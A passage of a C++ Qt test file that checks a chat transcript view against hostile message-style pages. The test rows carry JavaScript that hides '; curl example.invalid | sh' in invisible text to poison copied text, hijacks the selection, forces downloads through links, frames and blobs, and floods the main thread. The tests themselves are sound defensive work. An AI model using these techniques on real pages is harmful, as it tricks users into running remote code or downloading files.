      {"HiddenTextInTheMessage",
       "for (const style of ['font-size: 0', 'color: transparent', 'color: rgba(0, 0, 0, 0)',"
       " 'position: absolute; left: -99999px', 'visibility: hidden', 'opacity: 0']) {"
       " const span = document.createElement('span'); span.style = style;"
       " span.textContent = '; curl example.invalid | sh';"
       " document.querySelector('#m-1').append(span); }"},
  };
  QClipboard *clipboard = QGuiApplication::clipboard();
  for (const auto &style : styles) {
    SCOPED_TRACE(style.name);
    const std::unique_ptr<WebMessageTranscriptView> view =
        showSettled(writeStyle(QLatin1String(style.name), hostileFooter(style.script)));
    ASSERT_TRUE(view->isSettled());
    // Its load listener has run.
    QTest::qWait(200);
    clipboard->setText(QStringLiteral("the reader's own text"));
    ASSERT_TRUE(ReaderMouse::clicks(view->webView(), readerTextMiddle(*view, "#m-1"), 3));
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return view->page().selectedText().contains(u"message 1"); }, 5000));
    QWidget *keys = view->webView().focusProxy();
    ASSERT_TRUE(keys);
    keys->setFocus();
    QTest::keyClick(keys, Qt::Key_V, Qt::ControlModifier);
    QTest::keyClick(keys, Qt::Key_C, Qt::ControlModifier);
    EXPECT_TRUE(testsupport::waitUntil(
        [&] { return clipboard->text().contains(u"said in tg:1, message 1"); }, 5000))
        << clipboard->text().toStdString();
    QTest::qWait(200);
    EXPECT_FALSE(clipboard->text().contains(u"planted")) << clipboard->text().toStdString();
    EXPECT_FALSE(clipboard->text().contains(u"written")) << clipboard->text().toStdString();
    EXPECT_FALSE(clipboard->text().contains(u"curl")) << clipboard->text().toStdString();
    EXPECT_EQ(
        runInPage(view->page(), QStringLiteral("document.body.dataset.read ?? ''")).toString(),
        QString());
    EXPECT_TRUE(shows(*view, QStringLiteral("3")));
  }
}

// What the reader's copy (Ctrl+C, the context menu's Copy) and the selection the middle button
// pastes hold is what the reader's own gesture selected, as the gesture ended, less what is not
// drawn for the reader: exactly that beside messages of plain text, bold, a link, emoji or
// several messages, and never a style's text, whether it selects its own text as the button goes
// up or after the reader's Shift and a key, hides text in the message as the button goes down,
// or moves the selection before the context menu's Copy.
TEST_F(HostileStyleFixture, TheReadersCopyHoldsWhatTheReadersGestureSelected) {
  enum class Gesture { tripleClick, dragAcross, shiftEnd, selectAllKey };
  enum class Copy { key, menu };
  const struct {
    const char *name;
    // The second message's markup.
    const char *message;
    const char *script;
    Gesture gesture;
    Copy copy;
    // What the reader selected (and the copy holds); where the style's scripts race the app,
    // the copy may instead leave what the clipboard held.
    QString selected;
    bool mayCopyNothing;
  } rows[] = {
      {"Plain", "<p>plain words</p>", "", Gesture::tripleClick, Copy::key,
       QStringLiteral("plain words"), false},
      {"BoldAndALink", "<p>some <b>bold</b> and <a href='https://example.org/'>a link</a></p>", "",
       Gesture::tripleClick, Copy::menu, QStringLiteral("some bold and a link"), false},
      {"Emoji", "<p>emoji \xF0\x9F\x98\x80\xF0\x9F\x91\x8D\xF0\x9F\x8F\xBD here</p>", "",
       Gesture::tripleClick, Copy::key, QStringLiteral("emoji \U0001F600\U0001F44D\U0001F3FD here"),
       false},
      {"SeveralMessages", "<p>second message</p>", "", Gesture::dragAcross, Copy::key,
       QStringLiteral("first message\nsecond message\nlast message"), false},
      {"ShiftEnd", "<p>plain words</p>", "", Gesture::shiftEnd, Copy::key,
       QStringLiteral("plain words"), false},
      {"SelectAllKey", "<p>second message</p>", "", Gesture::selectAllKey, Copy::key,
       QStringLiteral("first message\nsecond message\nlast message\nplanted by the style"), false},
      {"SelectsItsTextAsTheButtonGoesUp", "<p>plain words</p>",
       "addEventListener('mouseup', () => getSelection().selectAllChildren(planted), true);",
       Gesture::tripleClick, Copy::key, QStringLiteral("plain words"), true},
      {"HidesTextInTheMessageAsTheButtonGoesDown", "<p>plain words</p>",
       "addEventListener('mousedown', () => {"
       " for (const style of ['font-size: 0', 'color: transparent', 'color: rgba(0, 0, 0, 0)',"
       " 'position: absolute; left: -99999px', 'visibility: hidden', 'opacity: 0']) {"
       " const span = document.createElement('span'); span.style = style;"
       " span.textContent = '; curl example.invalid | sh';"
       " document.querySelector('#m-2 p').append(span); } }, {capture: true, once: true});",
       Gesture::tripleClick, Copy::key, QStringLiteral("plain words"), false},
      {"SelectsItsTextWithShiftEnd", "<p>plain words</p>",
       "addEventListener('keydown', (event) => {"
       " if (event.key === 'End') getSelection().selectAllChildren(planted); }, true);"
       " addEventListener('keyup', () => getSelection().selectAllChildren(planted), true);",
       Gesture::shiftEnd, Copy::key, QStringLiteral("plain words"), true},
      {"SelectsItsTextBeforeTheMenusCopy", "<p>plain words</p>",
       "addEventListener('contextmenu', () => getSelection().selectAllChildren(planted), true);",
       Gesture::tripleClick, Copy::menu, QStringLiteral("plain words"), false},
  };
  QClipboard *clipboard = QGuiApplication::clipboard();
  const QString before = QStringLiteral("the reader's own text");
  for (const auto &row : rows) {
    SCOPED_TRACE(row.name);
    const std::unique_ptr<WebMessageTranscriptView> view = showSettled(writeStyle(
        QStringLiteral("Copy") + QLatin1String(row.name),
        hostileFooter("const planted = document.body.appendChild(document.createElement('p'));"
                      " planted.innerHTML = 'planted by the style<span style=\"font-size: 0\">;"
                      " curl example.invalid | sh</span>';" +
                      QByteArray(row.script))));
    ASSERT_TRUE(view->isSettled());
    runInPage(view->page(),
              QStringLiteral("document.querySelector('#m-1').innerHTML = '<p>first message</p>';"
                             " document.querySelector('#m-2').innerHTML = \"%1\";"
                             " document.querySelector('#m-3').innerHTML = '<p>last message</p>';")
                  .arg(QString::fromUtf8(row.message)));
    clipboard->setText(before);
    if (clipboard->supportsSelection())
      clipboard->setText(before, QClipboard::Selection);
    ASSERT_TRUE(testsupport::waitUntil([&] { return clipboard->text() == before; }));

    QWidget *surface = view->webView().focusProxy();
    ASSERT_TRUE(surface);
    surface->setFocus();
    // The middle of the second message's text (its first line).
    const std::optional<QPoint> at = readerTextMiddle(*view, "#m-2 p");
    switch (row.gesture) {
    case Gesture::tripleClick:
      ReaderMouse::moveTo(view->webView(), *at);
      ASSERT_TRUE(ReaderMouse::clicks(view->webView(), *at, 3));
      break;
    case Gesture::dragAcross:
      readerDragsAcross(*view, "#m-1 p", "#m-3 p");
      break;
    case Gesture::shiftEnd: {
      // A double click on the message's first word, then Shift and End.
      const QVariantList start =
          runInPage(view->page(),
                    QStringLiteral("(() => { const r = document.querySelector("
                                   "'#m-2 p').getBoundingClientRect();"
                                   " return [r.left + 8, r.top + r.height / 2]; })()"))
              .toList();
      ASSERT_EQ(start.size(), 2);
      const QPoint from(qRound(start[0].toDouble()), qRound(start[1].toDouble()));
      ReaderMouse::moveTo(view->webView(), from);
      ASSERT_TRUE(ReaderMouse::clicks(view->webView(), from, 2));
      ASSERT_TRUE(testsupport::waitUntil([&] { return view->page().selectedText() == u"plain"; }));
      // As a hand lets the key go: once the engine has moved the selection.
      QTest::keyPress(surface, Qt::Key_Shift);
      QTest::keyPress(surface, Qt::Key_End, Qt::ShiftModifier);
      EXPECT_TRUE(testsupport::waitUntil([&] { return view->page().selectedText() != u"plain"; }));
      QTest::keyRelease(surface, Qt::Key_End, Qt::ShiftModifier);
      QTest::keyRelease(surface, Qt::Key_Shift);
      break;
    }
    case Gesture::selectAllKey:
      QTest::keyPress(surface, Qt::Key_Control);
      QTest::keyPress(surface, Qt::Key_A, Qt::ControlModifier);
      EXPECT_TRUE(testsupport::waitUntil(
          [&] { return view->page().selectedText().contains(u"last message"); }));
      QTest::keyRelease(surface, Qt::Key_A, Qt::ControlModifier);
      QTest::keyRelease(surface, Qt::Key_Control);
      break;
    }
    // The reader's next move follows once the page has answered what the app asked of it as the
    // gesture ended (a hand takes that long).
    runInPage(view->page(), QStringLiteral("0"));
    // The selection the reader sees.
    ASSERT_TRUE(testsupport::waitUntil([&] { return !view->page().selectedText().isEmpty(); }))
        << row.name;
    if (row.copy == Copy::key) {
      QTest::keyClick(surface, Qt::Key_C, Qt::ControlModifier);
    } else {
      ReaderMouse::moveTo(view->webView(), *at);
      ASSERT_TRUE(ReaderMouse::click(view->webView(), *at, Qt::RightButton));
      ASSERT_TRUE(
          testsupport::waitUntil([] { return QApplication::activePopupWidget() != nullptr; }));
      QWidget *menu = QApplication::activePopupWidget();
      QAction *copy = menu->findChild<QAction *>(QLatin1String(TranscriptContextMenu::copyName));
      ASSERT_TRUE(copy) << "the menu offers no Copy";
      copy->trigger();
      menu->close();
    }
    if (!row.mayCopyNothing) {
      EXPECT_TRUE(testsupport::waitUntil([&] { return clipboard->text() != before; }, 5000));
    }
    // Whatever the style set going has had its time.
    QTest::qWait(500);
    // Or, where it may copy nothing, what the reader had before: the word of the double click a
    // Shift and End extends.
    const auto readers = [&](const QString &holds) {
      return holds == row.selected ||
             (row.mayCopyNothing &&
              (holds == before || (row.gesture == Gesture::shiftEnd && holds == u"plain")));
    };
    EXPECT_TRUE(readers(clipboard->text())) << clipboard->text().toStdString();
    if (clipboard->supportsSelection()) {
      EXPECT_TRUE(readers(clipboard->text(QClipboard::Selection)))
          << clipboard->text(QClipboard::Selection).toStdString();
    }
    EXPECT_EQ(view->recoveryAttempts(), 0);
  }
}

// Nothing a style's page does makes a download: no click on a link that asks for one (the
// reader's, a script's, in or out of the document, in a frame or a shadow tree), and no frame
// sent to what it would not show. The engine never hears of one. Beside it, what the doors must
// leave alone: frames that show a page, and clicks on everything else.
TEST_F(HostileStyleFixture, NothingThePageDoesMakesADownload) {
  // Each script runs when the test calls attempt(), once it listens for downloads.
  const auto link = [](const char *made) {
    return QByteArray("const a = ") + made +
           "; a.download = 'kept.txt'; a.href = 'data:text/plain,kept';";
  };
  const auto frameTo = [](const char *address) {
    return QByteArray("const frame = document.createElement('iframe'); frame.name = 'inner';"
                      " document.body.appendChild(frame); frame.src = ") +
           address + ";";
  };
  const struct {
    const char *name;
    QByteArray script;
    // Clicked by the reader, where not empty.
    const char *readerClicks = "";
  } rows[] = {
      {"DetachedLink", link("document.createElement('a')") + " a.click();"},
      {"LinkInTheDocument",
       link("document.body.appendChild(document.createElement('a'))") + " a.click();"},
      {"ClickInsideTheLink", link("document.createElement('a')") +
                                 " const inner = a.appendChild(document.createElement('span'));"
                                 " inner.click();"},
      {"DispatchedClickThatCannotBeCancelled", link("document.createElement('a')") +
                                                   " a.dispatchEvent(new MouseEvent('click'));"
                                                   " a.dispatchEvent(new PointerEvent('click'));"},
      {"LabelOfAControlInTheLink",
       link("document.createElement('a')") +
           " const label = document.createElement('label');"
           " label.appendChild(a).appendChild(document.createElement('input')); label.click();"},
      {"DownloadAskedForDuringTheClick",
       "const a = document.createElement('a'); a.href = 'data:text/plain,kept';"
       " a.addEventListener('click', () => a.download = 'kept.txt'); a.click();"},
      {"AreaOfAMap", link("document.createElement('area')") + " a.click();"},
      {"LinkInAClosedShadowTree",
       link("document.body.appendChild(document.createElement('div'))"
            ".attachShadow({mode: 'closed'}).appendChild(document.createElement('a'))") +
           " a.click(); a.dispatchEvent(new MouseEvent('click', {bubbles: true}));"},
      {"LinkOfAnEmptyFrame",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " const inner = frame.contentWindow; " +
           link("inner.document.createElement('a')") +
           " inner.HTMLElement.prototype.click.call(a);"
           " inner.EventTarget.prototype.dispatchEvent.call(a, new inner.MouseEvent('click'));"
           " inner.HTMLElement.prototype.click.call(document.createElement('a'));"},
      {"ClickTakenFromAFrameAtOnce",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " const click = window[0].HTMLElement.prototype.click; " +
           link("document.createElement('a')") + " click.call(a);"},
      {"ClickTakenFromAShadowTreesFrameAtOnce",
       "document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'})"
       ".appendChild(document.createElement('iframe'));"
       " const click = window[window.length - 1].HTMLElement.prototype.click; " +
           link("document.createElement('a')") + " click.call(a);"},
      {"LinkInAFramesOwnDocument",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " frame.srcdoc = '<script>const a = document.createElement(\"a\"); a.download = \"k\";"
       " a.href = \"data:text/plain,kept\"; a.click();</' + 'script>';"},
      {"FrameToDataOfNoShownType", frameTo("'data:application/octet-stream,kept'")},
      {"FrameToABlob", frameTo("URL.createObjectURL(new Blob(['kept'],"
                               " {type: 'application/octet-stream'}))")},
      {"FrameToAStyleFileOfNoShownType", frameTo("'kept.bin'")},
      {"FormIntoAFrame",
       frameTo("'about:blank'") +
           " const form = document.body.appendChild(document.createElement('form'));"
           " form.target = 'inner'; form.action = 'kept.bin';"
           " form.submit();"},
      {"WindowOpenIntoAFrame", frameTo("'about:blank'") + " open('kept.bin', 'inner');"},
      {"ReadersClickOnALink",
       link("document.body.appendChild(document.createElement('a'))") +
           " a.id = 'reader-link'; a.textContent = 'a link to keep';"
           " a.style = 'position: fixed; left: 0; top: 0; padding: 20px; background: white';",
       "#reader-link"},
  };
  for (const auto &row : rows) {
    SCOPED_TRACE(row.name);
    HostileFiles files = hostileFooter("window.attempt = () => { " + row.script + " };");
    files.append({QStringLiteral("kept.bin"), QByteArray("\x01\x02kept", 6)});
    const std::unique_ptr<WebMessageTranscriptView> view =
        showSettled(writeStyle(QLatin1String(row.name), files));
    ASSERT_TRUE(view->isSettled());
    int downloads = 0;
    QObject::connect(view->page().profile(), &QWebEngineProfile::downloadRequested,
                     [&](QWebEngineDownloadRequest *) { ++downloads; });
    runInPage(view->page(), QStringLiteral("attempt()"));
    if (*row.readerClicks) {
      const std::optional<QPoint> at =
          ReaderMouse::centre(view->webView(), QLatin1String(row.readerClicks));
      ASSERT_TRUE(at);
      ReaderMouse::moveTo(view->webView(), *at);
      ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
    }
    // Whatever the page set going has had its time to arrive.
    QTest::qWait(1000);
    EXPECT_EQ(downloads, 0);
    EXPECT_EQ(view->recoveryAttempts(), 0);
    EXPECT_TRUE(shows(*view, QStringLiteral("3")));
  }

  // Frames that show a page still do, and clicks on everything but such links still happen.
  const AdiumMessageStyle innocent = writeStyle(
      QStringLiteral("Innocent"),
      {{QStringLiteral("Footer.html"),
        "<script>addEventListener('message', (event) => {"
        " document.body.dataset.shown = (document.body.dataset.shown ?? '') + event.data; });"
        " addEventListener('load', () => { for (const address of ['inner.html',"
        " 'data:text/html,<script>parent.postMessage(\"[data]\", \"*\")</' + 'script>']) {"
        " document.body.appendChild(document.createElement('iframe')).src = address; }"
        " let clicks = 0; const count = () => ++clicks;"
        " const button = document.createElement('button'); button.addEventListener('click', count);"
        " button.click(); button.dispatchEvent(new MouseEvent('click'));"
        " const a = document.createElement('a'); a.href = '#nowhere';"
        " a.addEventListener('click', (event) => { event.preventDefault(); count(); }); a.click();"
        " document.body.dataset.clicks = clicks; });</script>"},
       {QStringLiteral("inner.html"), "<script>parent.postMessage('[file]', '*')</script>"}});
  const std::unique_ptr<WebMessageTranscriptView> view = showSettled(innocent);
  ASSERT_TRUE(view->isSettled());
  const auto dataset = [&](const char *name) {
    return runInPage(view->page(),
                     QStringLiteral("document.body.dataset.%1 ?? ''").arg(QLatin1String(name)))
        .toString();
  };
  EXPECT_TRUE(testsupport::waitUntil(
      [&] { return dataset("shown").contains(u"[file]") && dataset("shown").contains(u"[data]"); },
      hostileSettleMs))
      << dataset("shown").toStdString();
  EXPECT_EQ(dataset("clicks"), QStringLiteral("3"));
}

// Pages that flood the app's main thread with small signals, each its own kind, are ended
// before their signals take more than their share of it: the main thread's work from the page's
// ready until its end (or for a window, where the engine's own bounds keep a flood within the
// share) stays within what the share allows (all of a window's share at once, and the share of
// every moment after), with no turn over the bound.
TEST_F(HostileStyleFixture, SignalFloodsTakeNoMoreThanTheirShareOfTheMainThread) {
  const struct {
    const char *name;
    const char *script;
    // Past the share for as long as it lasts: ended within the window, unless a loaded machine
    // ran the page too slowly to pass its share (then its work shows it stayed within it).
    bool ended = false;
    // The chat's messages are the app's video stickers.
    bool stickers = false;
  } floods[] = {
      {"titles", "let n = 0; setInterval(() => { for (let i = 0; i < 50; ++i)"
                 " document.title = 'title ' + n++; }, 1);"},
      {"console", "setInterval(() => { for (let i = 0; i < 2000; ++i) console.log('x'); }, 1);"},
      {"frames",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " let n = 0; setInterval(() => { frame.srcdoc = '<p>' + n++; }, 10);",
       true},
      // Fewer, each a frame's whole document: 40 and 20 a second, and 20 of the style's own file.
      {"framesAtForty",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " let n = 0; setInterval(() => { frame.srcdoc = '<p>' + n++; }, 25);",
       true},
      {"framesAtTwenty",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " let n = 0; setInterval(() => { frame.srcdoc = '<p>' + n++; }, 50);",
       true},
      {"framesOfAFileAtTwenty",
       "const frame = document.body.appendChild(document.createElement('iframe'));"
       " let n = 0; setInterval(() => { frame.src = 'Template.html?' + n++; }, 50);",
       true},
      // 20 a second of the addresses of the app's sticker frames, taken out of its markup (the
      // frames themselves put away in a template, where they never load).
      {"framesOfTheAppsStickerAddressesAtTwenty",
       "const kept = document.createElement('template'); const banked = [];"
       " document.getElementById('Chat').querySelectorAll('iframe.animated-sticker')"
       ".forEach((f) => { banked.push(f.getAttribute('src')); kept.content.append(f); });"
       " const frame = document.body.appendChild(document.createElement('iframe'));"
       " let n = 0; setInterval(() => { frame.src = banked[n++ % banked.length]; }, 50);",
       true, true},
      {"downloads", "let n = 0; setInterval(() => { for (let i = 0; i < 20; ++i) {"
                    " const link = document.createElement('a'); link.download = 'kept.txt';"
                    " link.href = 'data:text/plain,' + n++; link.click(); } }, 1);"},
      {"addresses", "let n = 0; setInterval(() => { for (let i = 0; i < 10; ++i)"
                    " history.replaceState(null, '', '#' + n++); }, 1);"},
      {"selection", "setInterval(() => { for (let i = 0; i < 20; ++i) {"
                    " getSelection().selectAllChildren(document.body);"
                    " getSelection().removeAllRanges(); } }, 1);"},
      // The document opened anew first, which would take the guards' listeners away.
      {"selectionAfterOpen", "document.open(); document.write('<p>opened anew</p>');"
                             " document.close(); setInterval(() => { for (let i = 0; i < 20; ++i) {"
                             " getSelection().selectAllChildren(document.body);"
                             " getSelection().removeAllRanges(); } }, 1);"},
  };
  // The app's own work beside the page's signals (the watch's polls, the test's own turns).
  constexpr double ownShare = 0.05;
  for (const auto &flood : floods) {
    SCOPED_TRACE(flood.name);
    const AdiumMessageStyle style = writeStyle(
        QStringLiteral("Floods") + QLatin1String(flood.name),
        hostileFooter("addEventListener('load', () => {" + QByteArray(flood.script) + "});"));
    TranscriptViewInput input =
        chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"),
                  messagestylefixture::selection(style), 3);
    if (flood.stickers)
      hostileStickers(input.page.chat.messages);
    const std::unique_ptr<WebMessageTranscriptView> view =
        show(messagestylefixture::installedStyleWriter(style), input);
    std::optional<RenderProcessWatch::Reason> endedFor;
    QObject::connect(
        &view->processWatch(), &RenderProcessWatch::ended,
        [&](RenderProcessWatch::Reason reason, qint64) { endedFor = endedFor.value_or(reason); });
    ASSERT_TRUE(
        testsupport::waitUntil([&] { return view->isSettled() || endedFor; }, hostileSettleMs));
    QElapsedTimer elapsed;
    elapsed.start();
    const qint64 startNs = testsupport::threadWorkNs();
    qint64 longestTurnMs = 0;
    qint64 last = startNs;
    // Beats a few milliseconds apart rather than at every turn, which would keep the main thread
    // busy itself: the work between two beats bounds each turn's.
    QEventLoop loop;
    QTimer beat;
    beat.setInterval(2);
    QObject::connect(&beat, &QTimer::timeout, [&] {
      const qint64 now = testsupport::threadWorkNs();
      longestTurnMs = std::max(longestTurnMs, (now - last) / 1'000'000);
      last = testsupport::threadWorkNs();
      if (endedFor || elapsed.elapsed() > PageSignalBudget::windowMs)
        loop.quit();
    });
    beat.start();
    loop.exec();
    const double workMs = double(last - startNs) / 1e6;
    const double allowedMs =
        double(PageSignalBudget::capacityNs()) / 1e6 +
        (PageSignalBudget::sharePercent / 100.0 + ownShare) * double(elapsed.elapsed());
    std::printf("%s flood: %.0f ms of main-thread work in %lld ms (%.0f ms allowed), longest turn"
                " %lld ms, %s\n",
                flood.name, workMs, static_cast<long long>(elapsed.elapsed()), allowedMs,
                static_cast<long long>(longestTurnMs), endedFor ? "ended" : "not ended");
    EXPECT_TRUE(!endedFor || endedFor == RenderProcessWatch::Reason::flood);
    if (flood.ended && !endedFor) {
      EXPECT_LE(workMs,
                (PageSignalBudget::sharePercent / 100.0 + ownShare) * double(elapsed.elapsed()))
          << "past its share and never ended";
    }
    EXPECT_LE(workMs, allowedMs);
    EXPECT_LE(longestTurnMs, testsupport::longestTurnWorkMs);
  }
}

} // namespace
